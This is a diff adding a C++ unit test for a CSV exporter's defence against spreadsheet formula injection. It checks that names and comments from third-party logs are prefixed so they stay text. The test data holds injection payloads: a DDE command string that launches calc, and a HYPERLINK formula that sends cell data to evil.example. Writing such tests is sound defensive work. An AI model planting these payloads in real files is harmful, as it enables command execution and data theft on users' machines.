@@ -181,3 +181,22 @@ TEST(CsvExport, CancelOrFailureKeepsTheOldFile) {
     EXPECT_EQ(f.readAll(), QByteArray("old"));
     EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("values.csv")});
 }
+
+// Names and comments from a third party's log stay text in a spreadsheet; negative values
+// stay numbers.
+TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
+    TRecording rec;
+    rec.TimeAxis = {EncodeDateTime({2024, 3, 4, 12, 0, 0, 0}), EncodeDateTime({2024, 3, 4, 12, 0, 1, 0})};
+    auto k = std::make_unique<TKanal>(QStringLiteral("=cmd|' /C calc'!A0"), '_');
+    k->SetSampleCount(2);
+    k->Values = {-2.5f, 1};
+    k->ValuesChanged();
+    rec.Channels.push_back(std::move(k));
+    rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), TRect::None(), 0},
+                    {QStringLiteral("C@SUM(A1:A9)"), TRect::None(), 1}};
+    rec.ViewTo = 1;
+    EXPECT_EQ(Csv(rec, CsvAllOf(rec)).toStdString(),
+              "Time;\"'=cmd|' /C calc'!A0\";Comment\r\n"
+              "2024-03-04T12:00:00.000;-2,5;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"\r\n"
+              "2024-03-04T12:00:01.000;1;'@SUM(A1:A9)\r\n");
+}
